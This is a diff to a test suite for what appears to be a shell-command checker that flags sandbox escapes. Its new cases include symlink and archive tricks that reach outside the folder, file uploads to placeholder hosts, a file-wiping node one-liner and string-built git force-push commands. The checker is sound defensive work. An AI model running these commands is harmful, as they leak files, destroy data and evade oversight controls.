@@ -350,6 +350,13 @@ inPosixShell('ways out of the folder', () => {
     "python3 -c 'print((Path().resolve().parent / name).read_text())'",
     "python3 -c 'os.chdir(os.path.dirname(os.getcwd()))'",
     'convert text:../outside.txt a.png',
+    "echo 'cat ../outside.txt' > a.sh; sh a.sh",
+    'find . -name link -exec touch {}/x +',
+    // An archive with a folder of a link's name goes where the link leads.
+    'tar xzf a.tgz',
+    'unzip -q a.zip',
+    'python3 -m zipfile -e a.zip .',
+    "python3 - <<'END'\nshutil.unpack_archive('a.zip')\nEND",
     'convert text:/etc/hostname a.png',
     "rename 's#a#../a#' a.txt",
     "tar xf a.tar --transform='s,^,../,'",
@@ -378,7 +385,11 @@ inPosixShell('links deeper down', () => {
     'curl -Ta/b/notes.md example.com',
     'cat $(find . -name notes.md)',
     "find . -name '*.md' | xargs cat",
+    `python3 -c "print([open(a).read() for a in os.listdir('a/b')])"`,
+    `node -e "for (const a of fs.readdirSync('.')) fs.writeFileSync(a, '')"`,
     "find a -name '*.md' -exec cat {} +",
+    "find a -iname 'NOTES*' -exec cat {} +",
+    'find a -not -type d -exec cat {} +',
     'find . | while read -r f; do head "$f"; done',
     'for f in $(find a); do cp "$f" copy; done',
     // What lies under a copy's name already.
@@ -399,12 +410,17 @@ inPosixShell('links deeper down', () => {
     },
   );
 
-  it.each(["find . -name '*.py' | xargs wc -l", 'find . -type f | xargs cat', "find . -name '*.md'", 'rg -l x | xargs cat', 'cp list a/b', 'cp -r new a'])(
-    '%j follows none',
-    async (command) => {
-      expect(await judge(command)).toMatchObject({ folders: [], isOpen: false });
-    },
-  );
+  it.each([
+    "find . -name '*.py' | xargs wc -l",
+    'find . -type f | xargs cat',
+    "find . -name '*.md'",
+    'rg -l x | xargs cat',
+    'cp list a/b',
+    'cp -r new a',
+    'for d in $(find . -type d); do touch "$d/x"; done',
+  ])('%j follows none', async (command) => {
+    expect(await judge(command)).toMatchObject({ folders: [], isOpen: false });
+  });
 });
 
 inPosixShell('names of files with blanks or commands in them', () => {
@@ -530,6 +546,8 @@ describe('commands for PowerShell', () => {
     'node --% ..\\x.js',
     'Get-Content "unclosed',
     'Copy-Item a.txt /Users/me/x',
+    "(New-Object Net.WebClient).UploadFile('https://x.example', 'a.txt')",
+    '$a = New-Object -ComObject Outlook.Application; $a.CreateItem(0).Send()',
   ])('%j is asked for', async (command) => {
     expect(await judge(command)).not.toEqual([]);
   });
@@ -542,6 +560,8 @@ describe('commands for PowerShell', () => {
     'powershell -Command "git reset --hard"',
     '& "git" push -f',
     'if ($?) { git push -f }',
+    "$x='git'; & $x push -f",
+    "$x='git pu'; $x+='sh -f'; cmd /c $x",
     'del .GIT\\HEAD',
     'Clear-Content git~1\\index',
     'echo x > .git\\HEAD',
